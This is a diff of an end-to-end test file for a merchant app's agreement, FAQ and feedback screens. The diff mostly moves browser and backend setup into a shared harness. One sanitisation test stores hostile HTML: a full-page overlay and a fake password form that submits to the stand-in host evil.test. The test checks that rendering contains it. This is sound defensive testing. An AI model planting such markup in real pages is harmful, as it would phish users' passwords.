@@ -1,29 +1,19 @@
-import { afterAll, beforeAll, describe, expect, it } from 'vitest'
-import type { Browser, Page } from 'playwright-core'
-import { launchBrowser, openApp, openSignedIn, phoneContext, startBackend, type Backend } from './harness'
-import { apiCalls, press, screen, shot, toast } from './screenHelpers'
+import { describe, expect, it } from 'vitest'
+import type { Page } from 'playwright-core'
+import { openApp, openSignedIn, phoneContext, useBackendAndBrowser } from './harness'
+import { apiCalls, press, screen, shot, toastSays } from './screenHelpers'
 
-let backend: Backend
-let browser: Browser
-beforeAll(async () => {
-  backend = await startBackend()
-  backend.ctx.settings.smsGapMs = 0
-  browser = await launchBrowser()
-})
-afterAll(async () => {
-  await browser?.close()
-  await backend?.close()
-})
+const env = useBackendAndBrowser()
 
 const AGREEMENT = 'pages/shop/setting/agreement'
 const title = (page: Page) => page.locator('.van-nav-bar__title').last()
 
 describe('agreement screen', () => {
   it('asks for 14 with a four-character body and shows the privacy policy, signed out too', async () => {
-    const context = await phoneContext(browser)
+    const context = await phoneContext(env.browser)
     const page = await context.newPage()
     const calls = apiCalls(page)
-    await page.goto(`${backend.url}/#/${AGREEMENT}?index=14`)
+    await page.goto(`${env.backend.url}/#/${AGREEMENT}?index=14`)
     await screen(page, AGREEMENT).getByText('Velmora商家端隐私政策').waitFor()
     await expect(title(page).textContent()).resolves.toBe('隐私政策')
     expect(calls).toEqual([{ path: '/api/agreement/detail', body: '"14"' }])
@@ -33,11 +23,11 @@ describe('agreement screen', () => {
   })
 
   it('keeps the title 用户协议 for 15 and still asks the server for 15', async () => {
-    const context = await phoneContext(browser)
+    const context = await phoneContext(env.browser)
     const page = await context.newPage()
     const calls = apiCalls(page)
-    await page.goto(`${backend.url}/#/${AGREEMENT}?index=15`)
-    await toast(page, '协议不存在')
+    await page.goto(`${env.backend.url}/#/${AGREEMENT}?index=15`)
+    await toastSays(page, '协议不存在')
     await expect(title(page).textContent()).resolves.toBe('用户协议')
     expect(calls).toEqual([{ path: '/api/agreement/detail', body: '"15"' }])
     await expect(screen(page, AGREEMENT).locator('.safe-html').count()).resolves.toBe(0)
@@ -56,10 +46,10 @@ describe('agreement screen', () => {
       '<div style="position:fixed;inset:0;background:red" id="cover">遮罩</div>',
       '<form action="https://evil.test"><input name="pwd" placeholder="请输入密码"></form>',
     ].join('')
-    backend.ctx.db.prepare("UPDATE agreements SET content_html = ? WHERE code = '13'").run(hostile)
+    env.backend.ctx.db.prepare("UPDATE agreements SET content_html = ? WHERE code = '13'").run(hostile)
 
-    const context = await phoneContext(browser)
-    const page = await openApp(context, backend, `#/${AGREEMENT}?index=13`)
+    const context = await phoneContext(env.browser)
+    const page = await openApp(context, env.backend, { hash: `#/${AGREEMENT}?index=13` })
     const text = screen(page, AGREEMENT).locator('.safe-html')
     await text.getByText('恶意文本').waitFor()
     // The contained cover lies over the link, so click it from script.
@@ -85,15 +75,15 @@ describe('agreement screen', () => {
 
 describe('questions and feedback', () => {
   it('numbers the questions in the server’s order, opens one and stores a feedback entry', async () => {
-    const db = backend.ctx.db
+    const db = env.backend.ctx.db
     db.prepare('DELETE FROM questions WHERE side = 2').run()
     const add = db.prepare('INSERT INTO questions (id, side, question, answer, sort) VALUES (?, 2, ?, ?, ?)')
     add.run(31, '第三个问题？', '第三个答案。', 3)
     add.run(12, '第一个问题？', '第一个答案。\n第二行。', 1)
     add.run(27, '第二个问题？', '第二个答案。', 2)
 
-    const context = await phoneContext(browser)
-    const { page } = await openSignedIn(context, backend, '#/pages/shop/setting/question')
+    const context = await phoneContext(env.browser)
+    const { page } = await openSignedIn(context, env.backend, { hash: '#/pages/shop/setting/question' })
     const list = screen(page, 'pages/shop/setting/question')
     await list.getByText('1. 第一个问题？').waitFor()
     await expect(list.locator('.questions__text').allTextContents()).resolves.toEqual([
@@ -115,14 +105,14 @@ describe('questions and feedback', () => {
     const form = screen(page, 'pages/shop/setting/submitQuestion')
     const submit = form.getByRole('button', { name: '提交' })
     await press(submit)
-    await toast(page, '请输入你的问题')
+    await toastSays(page, '请输入你的问题')
     await form.getByPlaceholder('请详细输入你的问题').fill('提现到账时间能否在首页显示？')
     await press(submit)
-    await toast(page, '请留下你的联系方式')
+    await toastSays(page, '请留下你的联系方式')
     await form.getByPlaceholder('请输入联系方式').fill('13912345678')
     await shot(page, 'feedback')
     await press(submit)
-    await toast(page, '意见反馈已提交')
+    await toastSays(page, '意见反馈已提交')
     await form.waitFor({ state: 'detached' })
     expect(db.prepare('SELECT store_id, side, contact, content FROM feedback').all()).toEqual([
       { store_id: 1, side: 2, contact: '13912345678', content: '提现到账时间能否在首页显示？' },
